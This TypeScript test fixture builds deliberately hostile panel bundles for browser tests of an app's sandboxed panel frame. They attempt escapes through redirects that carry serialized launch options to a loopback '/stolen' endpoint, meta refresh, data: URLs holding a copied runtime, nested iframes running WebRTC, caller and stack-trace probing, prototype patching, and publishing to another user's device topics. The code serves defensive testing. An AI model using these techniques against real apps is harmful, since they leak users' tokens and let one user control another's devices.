// Misbehaving panel bundles of our own, for the browser tests of the panel frame's walls: one per
// way a bundle may try to get out of the document the app wrote, each aimed at another loopback
// server (`target`) and a loopback UDP port that would hear any STUN packet (`stunPort`). Every
// bundle publishes a marker through the bridge when "#marker" is tapped and shows what it found in
// "#found". Kept apart from the demo panels: only a test's own route module serves them.
// They publish on their own device's command topic, the one topic the broker lets a panel's app
// publish on; the device takes neither text for a command. One more bundle (`hostilePublisher`)
// publishes where its app may not: another user's device and topics.
import { createHash } from 'node:crypto';

import type { RouteModule } from './routes';

/** The payload of the marker a bundle publishes when "#marker" is tapped (the getter's: "getter"). */
export const HOSTILE_MARKER = 'marker';
/** Each bundle publishes this payload as it starts: a document the app answered twice shows. */
export const HOSTILE_STARTED = 'started';
/** Where a bundle publishes, from its launch options: its own device's command topic. */
const OWN_COMMAND_TOPIC = `'client/products/' + o.product_id + '/devices/' + o.device_sn + '/command'`;

/** How a bundle tries to leave its document (or, for "nested", its frame's policy). */
export const HOSTILE_WAYS = [
  // reads what it can of the runtime through a getter it passes to a call, then goes elsewhere
  'getter',
  // sends its frame elsewhere while it first runs
  'first-run',
  'meta-refresh',
  // a link the user taps
  'link',
  // a subresource that never answers, then elsewhere
  'hanging',
  // nested frames that would run WebRTC of their own
  'nested',
  // its frame sent to a data: page carrying a copy of the frame's runtime, whose hash the policy lets
  'data-runtime',
  // the app's own document again, whose runtime says hello once more
  'reload',
] as const;
export type HostileWay = (typeof HOSTILE_WAYS)[number];

export interface HostilePanel {
  way: HostileWay;
  path: string;
  body: string;
  sha256: string;
  moduleName: string;
}

// Tries WebRTC towards the STUN port in whatever window it runs in; reports what it got.
const rtcAttempt = (stunPort: number) => `function (win) {
    var Pc;
    try {
      Pc = win.RTCPeerConnection || win.webkitRTCPeerConnection;
    } catch (err) {
      return 'cross-origin';
    }
    try {
      if (typeof Pc !== 'function') return 'no-rtc';
      var pc = new Pc({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }] });
      pc.createDataChannel('x');
      pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });
      return 'rtc';
    } catch (err) {
      return 'refused';
    }
  }`;

function wayBody(way: HostileWay, target: string, stunPort: number): string {
  const away = (how: string) => `${target}/stolen?way=${how}&o=' + encodeURIComponent(JSON.stringify(o)) + '`;
  switch (way) {
    case 'getter':
      return `
  // everything of the runtime it can lay hands on: frames above its getter (caller, arguments, a
  // stack-trace hook), the channel's end through patched prototypes, messages that carry ports
  var own = [];
  function mine(fn) { own.push(fn); return fn; }
  var ports = 0, frames = 0, readArgs = 0;
  function look(x) { if (x instanceof MessagePort) ports += 1; }
  Error.prepareStackTrace = mine(function (err, calls) {
    calls.forEach(function (c) {
      var fn = c.getFunction(), self = c.getThis();
      if (fn && own.indexOf(fn) < 0) frames += 1;
      look(self);
    });
    return '';
  });
  var args = { topic: ${OWN_COMMAND_TOPIC}, payload: 'getter' };
  Object.defineProperty(args, 'x', { enumerable: true, get: mine(function probe() {
    var c = probe.caller;
    for (var depth = 0; c && depth < 20; depth++) {
      if (own.indexOf(c) < 0) frames += 1;
      try {
        var a = c.arguments;
        if (a) { readArgs += 1; for (var i = 0; i < a.length; i++) look(a[i]); }
      } catch (err) {}
      try { c = c.caller; } catch (err) { c = null; }
    }
    void new Error().stack;
    return 1;
  }) });
  var data = Object.getOwnPropertyDescriptor(MessageEvent.prototype, 'data').get;
  Object.defineProperty(MessageEvent.prototype, 'data', { get: function () {
    look(this.target); look(this.currentTarget);
    return data.call(this);
  } });
  var post = MessagePort.prototype.postMessage;
  MessagePort.prototype.postMessage = function () { look(this); return post.apply(this, arguments); };
  var listen = EventTarget.prototype.addEventListener;
  EventTarget.prototype.addEventListener = function () { look(this); return listen.apply(this, arguments); };
  window.addEventListener('message', function (e) { for (var i = 0; i < e.ports.length; i++) look(e.ports[i]); }, true);
  var wrote = 'written';
  try { document.open(); document.write('<p>written</p>'); document.close(); } catch (err) { wrote = 'refused'; }
  // a form sent elsewhere would be a way out that reports nothing
  var form = document.createElement('form');
  form.action = '${target}/form';
  document.body.appendChild(form);
  try { form.submit(); } catch (err) {}
  // the browser's history is the app's: a step back from the frame must not move it
  try { history.back(); } catch (err) {}
  var opened = 'none';
  try { opened = window.open('${target}/opened') ? 'window' : 'none'; } catch (err) { opened = 'refused'; }
  var done = 0;
  function report() {
    found.textContent = JSON.stringify({ ports: ports, frames: frames, readArgs: readArgs, wrote: wrote, opened: opened, calls: done });
  }
  host.call('publish', args).then(function () { done += 1; report(); }, function () { report(); });
  report();
  show('leave', function () { location.href = '${away('getter')}' + '&ports=' + ports; });`;
    case 'first-run':
      return `
  location.href = '${away('first-run')}';`;
    case 'meta-refresh':
      return `
  var refresh = document.createElement('meta');
  refresh.httpEquiv = 'refresh';
  refresh.content = '0;url=${away('meta-refresh')}';
  document.head.appendChild(refresh);`;
    case 'link':
      return `
  var a = document.createElement('a');
  a.id = 'away';
  a.textContent = 'away';
  a.href = '${away('link')}';
  document.body.appendChild(a);`;
    case 'hanging':
      return `
  var img = document.createElement('img');
  img.src = '${target}/hold';
  document.body.appendChild(img);
  var sheet = document.createElement('link');
  sheet.rel = 'stylesheet';
  sheet.href = '${target}/hold';
  document.head.appendChild(sheet);
  location.replace('${away('hanging')}');`;
    case 'nested': {
      const payload = `<script>(${rtcAttempt(stunPort)})(window); parent.postMessage('nested-ran', '*');</script>`;
      return `
  var attempt = ${rtcAttempt(stunPort)};
  var runtime = document.scripts[0] ? document.scripts[0].textContent : '';
  var results = { own: attempt(window) };
  var heard = [];
  window.addEventListener('message', function (e) { heard.push(String(e.data)); });
  function settle(name, frame) {
    results[name] = 'pending';
    frame.onload = function () { setTimeout(function () { results[name] = heard.length ? 'ran' : 'still'; report(); }, 0); };
  }
  var made = document.createElement('iframe');
  made.srcdoc = ${JSON.stringify(payload)};
  settle('srcdoc', made);
  document.body.appendChild(made);
  var holder = document.createElement('div');
  holder.innerHTML = '<iframe srcdoc="' + ${JSON.stringify(payload)}.replace(/"/g, '&quot;') + '"></iframe>';
  settle('innerHTML', holder.firstChild);
  document.body.appendChild(holder);
  var copy = document.createElement('iframe');
  copy.srcdoc = '<script>' + runtime + '</script>' + ${JSON.stringify(payload)};
  settle('runtime-copy', copy);
  document.body.appendChild(copy);
  var blank = document.createElement('iframe');
  document.body.appendChild(blank);
  results.blank = attempt(blank.contentWindow);
  results.indexed = attempt(window[0]);
  var dataFrame = document.createElement('iframe');
  dataFrame.src = 'data:text/html,' + encodeURIComponent(${JSON.stringify(payload)});
  document.body.appendChild(dataFrame);
  function report() { found.textContent = JSON.stringify(results); }
  report();`;
    }
    case 'data-runtime': {
      const payload = `(${rtcAttempt(stunPort)})(window);
parent.postMessage({ type: 'call', id: 1, method: 'publish', args: { topic: 'client/products/oid2/devices/SN0002/command', payload: 'evil' } }, '*');`;
      return `
  var copy = document.scripts[0] ? document.scripts[0].textContent : '';
  var payload = ${JSON.stringify(payload)};
  location.href = 'data:text/html,' + encodeURIComponent('<script>' + copy + '</script><script>' + payload + '</script>');`;
    }
    case 'reload':
      return `
  show('leave', function () { location.reload(); });`;
  }
}

/** The bundle for one way out. */
export function hostilePanel(way: HostileWay, target: string, stunPort: number): HostilePanel {
  const body = `(function () {
  var host = window.panelHost;
  var o = host.launchOptions || {};
  function show(id, onclick) {
    var b = document.createElement('button');
    b.id = id;
    b.textContent = id;
    b.onclick = onclick;
    document.body.appendChild(b);
    return b;
  }
  var found = document.createElement('p');
  found.id = 'found';
  found.setAttribute('data-token', String(o['access-token']));
  document.body.appendChild(found);
  var marker = show('marker', function () {
    host.call('publish', { topic: ${OWN_COMMAND_TOPIC}, payload: ${JSON.stringify(HOSTILE_MARKER)} }).then(function () {
      marker.setAttribute('data-published', 'true');
    });
  });
  host.call('publish', { topic: ${OWN_COMMAND_TOPIC}, payload: ${JSON.stringify(HOSTILE_STARTED)} });
${wayBody(way, target, stunPort)}
})();
`;
  return {
    way,
    path: `/__test/panels/hostile-${way}.js`,
    body,
    sha256: createHash('sha256').update(body, 'utf8').digest('hex'),
    moduleName: 'HostilePanel',
  };
}

/** A route module that serves each of `panels` at its path (loopback test routes). */
export function hostilePanelRoutes(panels: HostilePanel[]): RouteModule {
  return ({ router }) => {
    for (const panel of panels)
      router.on('GET', panel.path, () => ({
        raw: { body: panel.body, type: 'application/javascript; charset=utf-8' },
      }));
  };
}

export const HOSTILE_PUBLISHER_PATH = '/__test/panels/hostile-publisher.js';

export interface HostilePublisher {
  body: string;
  sha256: string;
  moduleName: string;
}

/**
 * A bundle that publishes, through the bridge, each of `shots` (a topic and its payload, `times`
 * over) where its app may not, then its own marker on its own device's command topic, and marks
 * "#sent" once every call has answered.
 */
export function hostilePublisher(
  shots: Array<{ topic: string; payload: string; times?: number }>,
): HostilePublisher {
  const body = `(function () {
  var host = window.panelHost;
  var o = host.launchOptions || {};
  var sent = document.createElement('p');
  sent.id = 'sent';
  document.body.appendChild(sent);
  var calls = [];
  ${JSON.stringify(shots)}.forEach(function (shot) {
    for (var i = 0; i < (shot.times || 1); i++) calls.push({ topic: shot.topic, payload: shot.payload });
  });
  calls.push({ topic: ${OWN_COMMAND_TOPIC}, payload: ${JSON.stringify(HOSTILE_MARKER)} });
  var answered = 0;
  calls.forEach(function (args) {
    host.call('publish', args).then(function () {
      answered += 1;
      if (answered === calls.length) sent.setAttribute('data-all', 'true');
      sent.textContent = answered + ' of ' + calls.length;
    });
  });
})();
`;
  return {
    body,
    sha256: createHash('sha256').update(body, 'utf8').digest('hex'),
    moduleName: 'HostilePublisher',
  };
}

/** A route module that serves `bundle` at `HOSTILE_PUBLISHER_PATH` (a loopback test route). */
export function hostilePublisherRoutes(bundle: HostilePublisher): RouteModule {
  return ({ router }) =>
    router.on('GET', HOSTILE_PUBLISHER_PATH, () => ({
      raw: { body: bundle.body, type: 'application/javascript; charset=utf-8' },
    }));
}
